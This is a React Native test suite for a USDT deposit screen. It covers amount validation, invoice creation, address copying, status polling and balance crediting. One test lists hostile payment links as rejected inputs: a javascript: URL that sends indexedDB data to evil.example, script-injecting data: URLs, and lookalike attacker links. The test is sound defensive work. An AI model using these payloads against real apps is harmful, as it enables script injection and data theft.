import { act, fireEvent, screen, waitFor } from '@testing-library/react-native';
import { Text } from 'react-native';

import { routeComponents } from '../../../app/route_table';
import { currentRoute, freshService, renderApp } from '../../../app/test-utils';
import { navigationRef } from '../../../app/VornApp';
import type { UserModel } from '../../../models/models';
import { clipboard } from '../../../platform/clipboard';
import { links } from '../../../platform/links';
import type { DatabaseService } from '../../../services/db_service';
import { settings } from '../../../services/settings';
import { makeUser } from '../../../services/testing/make_user';
import * as snackbar from '../../../ui/snackbar';
import { type FakeAnswer, type FakeGateway, installFakeGateway } from '../fake_gateway';
import { FIXED_ADDRESS_WARNING } from './ActiveOrderStep';
import { NO_SESSION_NOTE } from './ConfigureDepositStep';
import { NO_PAY_LINK_TEXT, NO_TRACK_ID_TEXT, NOT_CREDITED_TEXT } from './index';

const TRACK_ID = 777001;
const PAY_LINK = 'https://pay.example/777001';
const CONFIRMED_PREFIX = '¡Pago confirmado en Blockchain!';

const invoiceAccepted = (data: Record<string, unknown> = { track_id: TRACK_ID, payment_url: PAY_LINK }) => ({
  status: 200,
  data,
});
const invoiceStatus = (status: string, amount?: unknown) => ({ status: 200, data: { status, amount } });

let db: DatabaseService;
let user: UserModel;
let gateway: FakeGateway;
let statusAnswer: FakeAnswer | 'hold';
let invoiceAnswer: FakeAnswer;
const OWN_ADDRESS = 'TQn9Y2khEsLJW1ChVWFMSMeRDow5KcbLSE';
const originalHome = routeComponents['/home'];

function HomeProbe() {
  return <Text>Pantalla de inicio</Text>;
}

beforeEach(async () => {
  jest.useFakeTimers();
  ({ db } = await freshService());
  user = makeUser({
    id: 'usr_dep_1',
    username: 'Depositor',
    email: 'dep@vorn.local',
    phone: '0991111111',
    referralCode: 'DEP111',
    balance: 10,
  });
  db.users.push(user);
  db.currentUser = user;
  routeComponents['/home'] = HomeProbe;
  invoiceAnswer = invoiceAccepted();
  statusAnswer = invoiceStatus('waiting');
  gateway = installFakeGateway((req) => {
    if (req.path === '/v1/payment/invoice') return invoiceAnswer;
    if (req.path.startsWith('/v1/payment/')) return statusAnswer;
    return new Error('offline');
  });
  jest.spyOn(links, 'openExternal').mockResolvedValue(true);
  jest.spyOn(links, 'openDefault').mockResolvedValue(true);
  jest.spyOn(links, 'openInApp').mockResolvedValue(true);
  jest.spyOn(clipboard, 'setText').mockResolvedValue();
});

afterEach(() => {
  routeComponents['/home'] = originalHome;
  jest.restoreAllMocks();
  jest.useRealTimers();
});

async function openDeposit() {
  renderApp('/home');
  await screen.findByText('Pantalla de inicio');
  act(() => navigationRef.navigate('/deposit'));
  await screen.findByText('Monto a Depositar');
}

async function createOrder(amountText = '50', network?: 'BEP20') {
  if (network !== undefined) fireEvent.press(screen.getByText('BEP20 (BSC)'));
  fireEvent.changeText(screen.getByLabelText('Monto en USDT'), amountText);
  fireEvent.press(screen.getByLabelText('Continuar al Pago Seguro'));
  await screen.findByText('Ya he pagado • Comprobar Pago');
}

async function tick() {
  await act(async () => {
    jest.advanceTimersByTime(4000);
  });
}

const statusRequests = () => gateway.requestsTo(`/v1/payment/${TRACK_ID}`);
const snackTexts = () => snackbar.pendingSnacks().map((s) => s.text);

describe('DepositScreen, first step', () => {
  it.each(['0.5', '0,5', '1,5,0', '50abc', '0x10', '1e400', ''])(
    'refuses the amount %p with the minimum message',
    async (text) => {
      await openDeposit();
      fireEvent.changeText(screen.getByLabelText('Monto en USDT'), text);
      fireEvent.press(screen.getByLabelText('Continuar al Pago Seguro'));
      expect(await screen.findByText('El monto mínimo de depósito es 1.00 USDT.')).toBeTruthy();
      // A hint, not a failure: the default snack bar colour.
      expect(snackbar.pendingSnacks()[0].color).toBe(snackbar.SnackColors.info);
      expect(gateway.requests).toHaveLength(0);
      expect(db.pendingDeposits).toHaveLength(0);
    },
  );

  it('selects a chip only for its exact text and puts the chip text in the field', async () => {
    await openDeposit();
    fireEvent.changeText(screen.getByLabelText('Monto en USDT'), ' 25 ');
    expect(screen.getByRole('button', { name: '25 USDT' }).props.accessibilityState).toEqual({ selected: false });
    fireEvent.press(screen.getByText('25 USDT'));
    expect(screen.getByLabelText('Monto en USDT').props.value).toBe('25');
    expect(screen.getByRole('button', { name: '25 USDT' }).props.accessibilityState).toEqual({ selected: true });
  });

  it('reads a decimal comma and states the payout rules before the order', async () => {
    await openDeposit();
    expect(screen.getByText(/El capital depositado no puede retirarse/)).toBeTruthy();
    expect(screen.getByText(/comisión del 10 %/)).toBeTruthy();
    expect(screen.getByText(/El retiro mínimo es de 2.00 USDT/)).toBeTruthy();
    await createOrder('50,50');
    expect(db.pendingDeposits).toEqual([expect.objectContaining({ amount: 50.5 })]);
  });

  it('creates an order, records it as pending, opens the payment page and shows the second step', async () => {
    await openDeposit();
    await createOrder(' 1 ', 'BEP20');

    expect(screen.getAllByText(`Orden Activa #${TRACK_ID}`).length).toBeGreaterThanOrEqual(2); // bar and strip
    expect(screen.getByTestId('deposit-address').props.children).toBe(settings.fallbackAddressBep20);
    expect(screen.getByText('Transfiere exactamente 1.00 USDT por la red BEP20.')).toBeTruthy();
    expect(screen.getByLabelText('Abrir Pasarela en Navegador')).toBeTruthy();

    const [invoice] = gateway.requestsTo('/v1/payment/invoice');
    expect(invoice.body).toMatchObject({ amount: 1, currency: 'USDT', description: 'Depósito VORN - Usuario usr_dep_1' });
    expect(db.pendingDeposits).toEqual([
      expect.objectContaining({ trackId: TRACK_ID, amount: 1, network: 'BEP20', userId: 'usr_dep_1' }),
    ]);
    expect(links.openExternal).toHaveBeenCalledWith(PAY_LINK);
    await waitFor(() =>
      expect(snackTexts()).toContain('Orden creada para 1.00 USDT. Completa el pago en la pasarela o transfiere a la dirección.'),
    );

    fireEvent.press(screen.getByLabelText('Copiar dirección'));
    await waitFor(() => expect(snackTexts()).toContain('Dirección BEP20 copiada al portapapeles.'));
    expect(clipboard.setText).toHaveBeenCalledWith(settings.fallbackAddressBep20);
    fireEvent.press(screen.getByLabelText('Copiar Enlace Directo de Pago'));
    await waitFor(() => expect(clipboard.setText).toHaveBeenLastCalledWith(PAY_LINK));
  });

  it.each([
    { case: 'its own address', given: OWN_ADDRESS, shown: OWN_ADDRESS, warned: false },
    { case: 'no address', given: undefined, shown: settings.fallbackAddressTrc20, warned: true },
  ])(
    'shows and copies the address of an invoice with $case, warning only beside the fixed one',
    async ({ given, shown, warned }) => {
      invoiceAnswer = invoiceAccepted({ track_id: TRACK_ID, payment_url: PAY_LINK, address: given });
      await openDeposit();
      await createOrder();
      expect(screen.getByTestId('deposit-address').props.children).toBe(shown);
      expect(screen.queryByText(FIXED_ADDRESS_WARNING) !== null).toBe(warned);
      fireEvent.press(screen.getByLabelText('Copiar dirección'));
      await waitFor(() => expect(clipboard.setText).toHaveBeenCalledWith(shown));
    },
  );

  it('shows no link buttons when the gateway gives no payment link, and opens nothing', async () => {
    invoiceAnswer = invoiceAccepted({ track_id: String(TRACK_ID) });
    await openDeposit();
    await createOrder();
    expect(screen.queryByLabelText('Abrir Pasarela en Navegador')).toBeNull();
    expect(screen.queryByLabelText('Copiar Enlace Directo de Pago')).toBeNull();
    expect(screen.getByTestId('deposit-address').props.children).toBe(settings.fallbackAddressTrc20);
    expect(links.openExternal).not.toHaveBeenCalled();
  });

  it.each([
    'javascript:fetch("https://evil.example/?"+indexedDB)',
    ' JavaScript:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    '//evil.example/pay',
    'http://evil.example/pay',
    'https://pay.example@evil.example/',
  ])('keeps the order but opens nothing and offers no link for the payment link %j', async (payLink) => {
    invoiceAnswer = invoiceAccepted({ track_id: TRACK_ID, payment_url: payLink });
    await openDeposit();
    await createOrder();
    await waitFor(() => expect(snackTexts()).toContain(NO_PAY_LINK_TEXT));
    expect(db.pendingDeposits).toEqual([expect.objectContaining({ trackId: TRACK_ID })]);
    expect(screen.queryByLabelText('Abrir Pasarela en Navegador')).toBeNull();
    expect(screen.queryByLabelText('Copiar Enlace Directo de Pago')).toBeNull();
    expect(screen.getByLabelText('Ya he pagado • Comprobar Pago')).toBeTruthy();

    // The waiting dialog's own open button finds no usable link either.
    const shown = jest.spyOn(snackbar, 'showSnack');
    fireEvent.press(screen.getByLabelText('Ya he pagado • Comprobar Pago'));
    fireEvent.press(await screen.findByText('Abrir Pasarela de Pago'));
    await waitFor(() => expect(shown).toHaveBeenCalledWith(NO_PAY_LINK_TEXT));
    for (const way of [links.openExternal, links.openDefault, links.openInApp]) expect(way).not.toHaveBeenCalled();
  });

  it.each([
    [
      'an accepted order without a usable track id',
      invoiceAccepted({ track_id: '12ab', payment_url: PAY_LINK }),
      NO_TRACK_ID_TEXT,
    ],
    ['an accepted order under track id 0', invoiceAccepted({ track_id: 0, payment_url: PAY_LINK }), NO_TRACK_ID_TEXT],
    ['a refused order', { status: 400, message: 'Monto fuera de rango' }, 'Monto fuera de rango'],
    [
      'an unreachable gateway',
      new TypeError('Failed to fetch'),
      'No hay conexión con el servicio. Revisa tu conexión a internet e inténtalo de nuevo.',
    ],
  ])('keeps the first step after %s and shows the reason in red', async (_case, answer, message) => {
    invoiceAnswer = answer;
    await openDeposit();
    fireEvent.press(screen.getByLabelText('Continuar al Pago Seguro'));
    await waitFor(() =>
      expect(snackbar.pendingSnacks()).toContainEqual(
        expect.objectContaining({ text: message, color: snackbar.SnackColors.error }),
      ),
    );
    expect(screen.getByText('Monto a Depositar')).toBeTruthy();
    expect(screen.getByLabelText('Continuar al Pago Seguro')).toBeTruthy();
    expect(db.pendingDeposits).toHaveLength(0);
    expect(links.openExternal).not.toHaveBeenCalled();
    await tick();
    expect(statusRequests()).toHaveLength(0);
  });
});

describe('DepositScreen, second step', () => {
  it('shows the waiting dialog when the manual check finds the invoice unpaid', async () => {
    await openDeposit();
    await createOrder();
    fireEvent.press(screen.getByLabelText('Ya he pagado • Comprobar Pago'));
    expect(await screen.findByText('En Espera de Confirmación')).toBeTruthy();
    expect(screen.getByText(`Orden #${TRACK_ID} • 50.00 USDT (TRC20)`)).toBeTruthy();
    expect(screen.getByText('Aún no detectamos la transferencia confirmada en la red blockchain.')).toBeTruthy();
    fireEvent.press(screen.getByText('Cerrar'));
    await waitFor(() => expect(screen.queryByText('En Espera de Confirmación')).toBeNull());
    expect(user.balance).toBe(10);
  });

  it('credits a paid invoice once and closes once while ticks and the manual check overlap', async () => {
    const confirmations = jest.spyOn(snackbar, 'showSnack');
    await openDeposit();
    await createOrder();
    statusAnswer = 'hold';
    await tick();
    await tick();
    fireEvent.press(screen.getByLabelText('Ya he pagado • Comprobar Pago'));
    await tick();
    expect(gateway.heldCount()).toBe(4); // three ticks and the manual check, all unanswered

    // The gateway reports a different amount than ordered: its amount is credited.
    await act(async () => gateway.releaseHeld(invoiceStatus('PAID', '60.5')));
    await waitFor(() => expect(currentRoute()).toBe('/home'));
    await tick();
    await tick();

    expect(user.balance).toBe(70.5);
    expect(db.transactions.filter((t) => t.type === 'deposito')).toHaveLength(1);
    expect(db.processedTrackIds.has(TRACK_ID)).toBe(true);
    expect(db.pendingDeposits).toHaveLength(0);
    const confirmed = confirmations.mock.calls.filter(([text]) => text.startsWith(CONFIRMED_PREFIX));
    expect(confirmed).toEqual([
      [`${CONFIRMED_PREFIX} +60.50 USDT acreditados a tu cuenta y comisiones procesadas.`, expect.anything()],
    ]);
    expect(screen.queryByText('En Espera de Confirmación')).toBeNull();
    expect(statusRequests()).toHaveLength(4); // no tick after the close
  });

  it.each([0, -20, '-5.00', 'abc', null])('credits the ordered amount when a paid status reports %p', async (amount) => {
    await openDeposit();
    await createOrder('25');
    statusAnswer = invoiceStatus('paid', amount);
    fireEvent.press(screen.getByLabelText('Ya he pagado • Comprobar Pago'));
    await waitFor(() => expect(currentRoute()).toBe('/home'));
    expect(user.balance).toBe(35);
    expect(snackTexts()).toContain(`${CONFIRMED_PREFIX} +25.00 USDT acreditados a tu cuenta y comisiones procesadas.`);
  });

  it('credits a check that answers after the screen was left, closes nothing, and the app confirms it once', async () => {
    const confirmations = jest.spyOn(snackbar, 'showSnack');
    await openDeposit();
    await createOrder();
    statusAnswer = 'hold';
    await tick();
    fireEvent.press(screen.getByLabelText('Volver'));
    await waitFor(() => expect(currentRoute()).toBe('/home'));
    await act(async () => gateway.releaseHeld(invoiceStatus('complete', 50)));
    await tick();
    await tick();

    expect(statusRequests()).toHaveLength(1);
    expect(confirmations.mock.calls.filter(([text]) => text.startsWith(CONFIRMED_PREFIX))).toEqual([
      [`${CONFIRMED_PREFIX} +50.00 USDT acreditados a tu cuenta y comisiones procesadas.`, { color: '#10B981' }],
    ]);
    expect(currentRoute()).toBe('/home');
    await waitFor(() => expect(user.balance).toBe(60));
  });

  it('falls back from the external application to the default way and the in-app view', async () => {
    await openDeposit();
    await createOrder();
    jest.mocked(links.openExternal).mockResolvedValue(false);
    jest.mocked(links.openDefault).mockResolvedValue(false);
    fireEvent.press(screen.getByLabelText('Abrir Pasarela en Navegador'));
    await waitFor(() => expect(links.openInApp).toHaveBeenCalledWith(PAY_LINK));

    jest.mocked(links.openExternal).mockRejectedValue(new Error('sin navegador'));
    jest.mocked(links.openInApp).mockRejectedValue(new Error('vista no disponible'));
    fireEvent.press(screen.getByLabelText('Abrir Pasarela en Navegador'));
    await waitFor(() => expect(snackTexts()).toContain('Error al abrir navegador: vista no disponible'));
  });

  it('does not confirm a paid invoice that nobody could be credited with', async () => {
    const confirmations = jest.spyOn(snackbar, 'showSnack');
    db.currentUser = null;
    await openDeposit();
    expect(screen.getByText(NO_SESSION_NOTE)).toBeTruthy();
    await createOrder();
    statusAnswer = invoiceStatus('paid', 50);
    fireEvent.press(screen.getByLabelText('Ya he pagado • Comprobar Pago'));
    await waitFor(() => expect(snackTexts()).toContain(NOT_CREDITED_TEXT));
    expect(confirmations.mock.calls.filter(([text]) => text.startsWith(CONFIRMED_PREFIX))).toHaveLength(0);
    expect(currentRoute()).toBe('/deposit');
    expect(db.pendingDeposits).toEqual([expect.objectContaining({ trackId: TRACK_ID, userId: '0' })]);
  });

  it('cancels back to the first step, keeps the pending deposit and stops checking', async () => {
    await openDeposit();
    await createOrder('25');
    fireEvent.press(screen.getByText('Cancelar o Cambiar Monto'));
    expect(await screen.findByText('Monto a Depositar')).toBeTruthy();
    expect(screen.getByLabelText('Monto en USDT').props.value).toBe('25');
    expect(db.pendingDeposits).toHaveLength(1);
    await tick();
    await tick();
    expect(statusRequests()).toHaveLength(0);

    // A second order for another amount leaves two pending deposits.
    invoiceAnswer = invoiceAccepted({ track_id: TRACK_ID + 1, payment_url: PAY_LINK });
    await createOrder('30');
    expect(db.pendingDeposits.map((p) => [p.trackId, p.amount])).toEqual([
      [TRACK_ID, 25],
      [TRACK_ID + 1, 30],
    ]);
  });
});
